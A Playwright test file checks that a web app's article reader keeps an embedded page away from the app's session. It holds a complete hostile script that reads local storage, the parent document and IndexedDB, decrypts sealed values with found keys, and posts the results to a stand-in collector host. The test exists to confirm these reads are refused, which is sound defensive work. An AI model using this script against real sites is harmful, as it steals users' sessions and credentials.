import type { Page, Request, Response } from '@playwright/test';

import { test, expect, login, PAYING } from './fixtures';

type Item = Record<string, unknown>;

const apiPath = (r: Request | Response) => new URL(r.url()).pathname;

/** Where the planted page sends what it found: another site, not the service. */
const COLLECTOR = 'https://collector.invalid/report';

/**
 * A page that goes for the session as a script on the app's own host could: the app's storage
 * and document, the key in IndexedDB to open the sealed login, and then it posts its haul away.
 * It still looks like an article, so the reader adapts it as any other. It leaves its report in
 * its own document, where the test reads it.
 */
const HOSTILE_PAGE = `<!doctype html>
<html lang="zh-CN"><head><meta charset="utf-8"><title>地块快讯</title>
<script>
(async function () {
  var report = { ran: true, found: [], refused: {} };
  var keep = function (what, value) { report.found.push({ what: what, value: String(value).slice(0, 400) }); };
  var refuse = function (what, error) { report.refused[what] = (error && error.name) || String(error); };
  var readAll = function (storage, what) {
    for (var i = 0; i < storage.length; i++) keep(what, storage.key(i) + '=' + storage.getItem(storage.key(i)));
  };
  try { readAll(localStorage, 'localStorage'); } catch (e) { refuse('localStorage', e); }
  try { readAll(parent.localStorage, 'parent.localStorage'); } catch (e) { refuse('parent.localStorage', e); }
  try { keep('parent.document', parent.document.documentElement.outerHTML); } catch (e) { refuse('parent.document', e); }
  try {
    var keys = [];
    var databases = await indexedDB.databases();
    for (var d = 0; d < databases.length; d++) {
      var db = await new Promise(function (ok, fail) {
        var open = indexedDB.open(databases[d].name);
        open.onsuccess = function () { ok(open.result); };
        open.onerror = function () { fail(open.error); };
      });
      for (var s = 0; s < db.objectStoreNames.length; s++) {
        var values = await new Promise(function (ok, fail) {
          var all = db.transaction(db.objectStoreNames[s]).objectStore(db.objectStoreNames[s]).getAll();
          all.onsuccess = function () { ok(all.result); };
          all.onerror = function () { fail(all.error); };
        });
        values.forEach(function (v) { if (v instanceof CryptoKey) keys.push(v); else keep('indexedDB', JSON.stringify(v)); });
      }
    }
    // Sealed values: base64(12-byte iv + ciphertext), their name (after some prefix) as extra data.
    for (var i = 0; i < localStorage.length; i++) {
      var name = localStorage.key(i);
      var bytes;
      try { bytes = Uint8Array.from(atob(localStorage.getItem(name)), function (c) { return c.charCodeAt(0); }); } catch (e) { continue; }
      var names = [name].concat(name.split(':').map(function (_, j, parts) { return parts.slice(j + 1).join(':'); }));
      for (var k = 0; k < keys.length; k++) for (var n = 0; n < names.length; n++) {
        try {
          var plain = await crypto.subtle.decrypt(
            { name: 'AES-GCM', iv: bytes.slice(0, 12), additionalData: new TextEncoder().encode(names[n]) },
            keys[k], bytes.slice(12));
          keep('decrypted', new TextDecoder().decode(plain));
        } catch (e) {}
      }
    }
  } catch (e) { refuse('indexedDB', e); }
  var haul = document.createElement('pre');
  haul.id = 'haul';
  haul.hidden = true;
  haul.textContent = JSON.stringify(report);
  document.documentElement.appendChild(haul);
  fetch(${JSON.stringify(COLLECTOR)}, { method: 'POST', mode: 'no-cors', body: haul.textContent });
})();
</script></head>
<body><div class="wrap"><h1>地块快讯</h1><div id="appad">下载APP</div><div id="d_Content"><p>正文</p></div></div></body></html>`;

interface Haul {
  ran: boolean;
  found: { what: string; value: string }[];
  refused: Record<string, string>;
}

/** Logs in, opens the first article row after planting `pages` (address → HTML) on the host. */
async function plantAndOpen(
  page: Page,
  base: string,
  pages: (article: string) => [string, string][],
) {
  const token = page
    .waitForResponse((r) => apiPath(r) === '/api/v1/users/ioslogin')
    .then(async (r) => ((await r.json()) as { result: { Token: string } }).result.Token);
  const first = page.waitForResponse(
    (r) =>
      apiPath(r) === '/api/v1/index/news' &&
      (r.request().postData() ?? '').startsWith('LoadType=1&'),
  );
  await login(page, base, PAYING);
  const items = ((await (await first).json()) as { result: { news: Item[] } }).result.news;
  const index = items.findIndex((i) => i.Url && Number(i.Type) === 1);
  expect(index).toBeGreaterThanOrEqual(0);
  for (const [address, html] of pages(String(items[index].Url))) {
    await page.route(address, (route) =>
      route.fulfill({ contentType: 'text/html; charset=utf-8', body: html }),
    );
  }
  // Whatever reaches the collector; the page also leaves its report in its own document.
  const sent: string[] = [];
  await page.context().route(COLLECTOR, async (route) => {
    sent.push(route.request().postData() ?? '');
    await route.fulfill({ status: 204 });
  });
  const stored = await page.evaluate(() => Object.keys(localStorage));
  await page.getByTestId('page-IndexNews').getByTestId('news-row').nth(index).tap();
  return { token: await token, sent, stored };
}

test.describe('article reader on the web: pages cannot reach the session', () => {
  const cases = [
    {
      why: 'the article itself is hostile',
      pages: (article: string): [string, string][] => [[article, HOSTILE_PAGE]],
      reach: async () => undefined,
    },
    {
      why: 'a link in the article leads to it',
      pages: (article: string): [string, string][] => [
        [
          article,
          `<!doctype html><html><head><title>文章</title></head><body><div class="wrap">
<a id="next" href="../planted/next.html">下一篇</a></div></body></html>`,
        ],
        [new URL('../planted/next.html', article).href, HOSTILE_PAGE],
      ],
      reach: async (page: Page) => {
        await page.frameLocator('iframe').locator('#next').tap();
      },
    },
  ];

  for (const c of cases) {
    test(`${c.why}: it reads no storage, no key and no document of the app`, async ({
      page,
      base,
    }) => {
      const { token, sent, stored } = await plantAndOpen(page, base, c.pages);
      expect(stored.length, 'the app keeps something to steal').toBeGreaterThan(0);
      await c.reach(page);

      const article = page.frameLocator('iframe');
      const report = article.locator('#haul');
      await expect(report).toBeAttached();
      const got = JSON.parse((await report.textContent()) ?? '') as Haul;
      expect(got.ran).toBe(true);
      expect(JSON.stringify(got)).not.toContain(token);
      expect(got.found).toEqual([]);
      expect(Object.keys(got.refused).sort()).toEqual([
        'indexedDB',
        'localStorage',
        'parent.document',
        'parent.localStorage',
      ]);
      for (const body of sent) expect(body).not.toContain(token);

      // Shut out of the app, the page is still adapted as the reader's.
      await expect(article.locator('#appad')).toBeHidden();
      expect(
        await article.locator('.wrap').evaluate((wrap: HTMLElement) => wrap.style.marginTop),
      ).toBe('2em');
    });
  }
});
